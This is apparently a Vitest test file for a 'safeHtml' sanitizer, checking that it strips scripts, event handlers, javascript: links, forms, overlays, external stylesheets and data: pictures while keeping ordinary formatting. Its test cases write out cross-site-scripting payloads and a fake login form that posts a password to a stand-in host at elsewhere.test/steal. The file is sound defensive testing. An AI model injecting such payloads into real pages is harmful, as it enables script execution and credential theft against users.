// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { safeHtml } from './safeHtml'

describe('safeHtml', () => {
  it('keeps the text and formatting of service markup', () => {
    expect(safeHtml('<p>一起<b>唱</b>歌</p>')).toBe('<p>一起<b>唱</b>歌</p>')
  })

  // Each payload that can execute sets window.ran, so one flag shows whether any of them got
  // through.
  it.each([
    ['script element', '<p>hi</p><script>window.ran = true</script>'],
    ['event handler', '<p>hi<img src="x" onerror="window.ran = true"></p>'],
    ['javascript: address', '<p>hi<a href="javascript:window.ran = true">x</a></p>'],
    ['svg script', '<p>hi</p><svg><script>window.ran = true</script></svg>'],
  ])('drops every way to run code: %s', (_name, markup) => {
    // The result is parsed back into elements and attached to the page, as a screen would show it.
    // Scripts inserted through innerHTML do not run by themselves, so the script rows depend on
    // the markup check further down, not on the flag.
    const holder = document.createElement('div')
    holder.innerHTML = safeHtml(markup)
    document.body.append(holder)
    // The error event is sent by hand, so a surviving onerror handler would run without waiting
    // for a picture to fail.
    holder.querySelectorAll('img').forEach((img) => img.dispatchEvent(new Event('error')))
    expect(holder.textContent).toContain('hi')
    expect(holder.innerHTML).not.toMatch(/script|onerror|javascript:/i)
    expect((window as unknown as { ran?: boolean }).ran).toBeUndefined()
    holder.remove()
  })

  it.each([
    [
      'a form posting elsewhere',
      '<p>hi</p><form action="https://elsewhere.test/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
    ],
    [
      'a form without action',
      '<p>hi</p><form><input name="q"><button type="submit">下一题</button></form>',
    ],
    [
      'a lone submit control',
      '<p>hi</p><button formaction="https://elsewhere.test">下一题</button>',
    ],
    ['form controls', '<p>hi</p><select><option>a</option></select><textarea>x</textarea>'],
    ['a style element', '<style>body { display: none }</style><p>hi</p>'],
    [
      'a style attribute overlay',
      '<p>hi</p><div style="position:fixed;inset:0;z-index:9999">盖住</div>',
    ],
    ['an overlay through the app classes', '<p>hi</p><div class="van-overlay">盖住</div>'],
    [
      'a link to a style sheet',
      '<link rel="stylesheet" href="https://elsewhere.test/a.css"><p>hi</p>',
    ],
  ])('drops every way to submit, restyle or cover the app: %s', (_name, markup) => {
    const holder = document.createElement('div')
    holder.innerHTML = safeHtml(markup)
    // The harmless text has to survive too; otherwise a function that returned nothing would pass.
    expect(holder.textContent).toContain('hi')
    expect(holder.querySelector('form, input, button, select, textarea, style, link')).toBeNull()
    expect(holder.querySelector('[style], [class], [action], [formaction]')).toBeNull()
  })

  it('keeps emphasis, lists, tables and web pictures', () => {
    const markup =
      '<p><em>小</em><strong>星</strong></p><ul><li>一</li></ul>' +
      '<table><tbody><tr><td>1</td></tr></tbody></table>' +
      '<img src="https://pictures.test/star.png" alt="星">'
    expect(safeHtml(markup)).toBe(markup)
  })

  // The source set contains a comma, so it splits into "data:image/png;base64" and "AA 1x". The
  // second part resolves as a relative web address, but the first has the data: protocol, and one
  // bad candidate removes the whole attribute.
  it.each([
    ['a data picture', '<img src="data:image/svg+xml,%3Csvg%3E%3C/svg%3E" alt="a">', 'img', 'src'],
    ['a blob picture', '<img src="blob:https://x.test/1" alt="a">', 'img', 'src'],
    ['a data poster', '<video poster="data:image/png;base64,AA"></video>', 'video', 'poster'],
    ['a data source set', '<img srcset="data:image/png;base64,AA 1x" alt="a">', 'img', 'srcset'],
  ])('takes pictures and media only from http(s) addresses: %s', (_name, markup, tag, name) => {
    const holder = document.createElement('div')
    holder.innerHTML = safeHtml(markup)
    // Only the attribute may go: if the element itself were dropped, the optional chain would give
    // undefined and the check would fail.
    expect(holder.querySelector(tag)?.hasAttribute(name)).toBe(false)
  })

  it.each([undefined, null, ''])('absent markup becomes empty: %s', (markup) => {
    expect(safeHtml(markup)).toBe('')
  })
})
